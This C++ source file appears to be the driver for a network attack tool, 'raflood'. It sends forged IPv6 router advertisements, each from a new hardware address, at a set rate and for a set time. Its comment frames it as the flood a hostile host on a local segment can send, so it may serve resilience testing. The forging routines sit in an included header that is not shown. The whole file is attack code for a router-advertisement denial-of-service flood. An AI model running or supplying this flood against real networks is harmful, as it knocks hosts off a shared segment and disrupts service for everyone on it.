// Sends router advertisements from forged routers, each frame from a hardware address not used
// before, at a steady rate: the flood a hostile host on the segment can send.
// Usage: raflood INTERFACE FRAMES-PER-SECOND SECONDS
#include <cstdio>

#include "flood.h"

int main(int argc, char** argv)
{
    using namespace brellion::flood;
    if (argc != 4) {
        std::fprintf(stderr, "usage: raflood INTERFACE FRAMES-PER-SECOND SECONDS\n");
        return 2;
    }
    const long rate = Positive(argv[2]);
    const long seconds = Positive(argv[3]);
    if (rate == 0 || seconds == 0) {
        std::fprintf(stderr, "raflood: the rate and the time must be positive\n");
        return 2;
    }
    const TFrameSender sender("raflood", argv[1]);
    if (!sender.Ready())
        return 1;
    std::uint8_t frame[RouterAdvertisementSize];
    const auto sent = SendPaced(rate, seconds, [&](std::uint32_t n) {
        ForgeRouterAdvertisement(frame, n);
        return sender.Send(frame);
    });
    if (!sent)
        return 1;
    std::printf("%u\n", *sent);
    return 0;
}
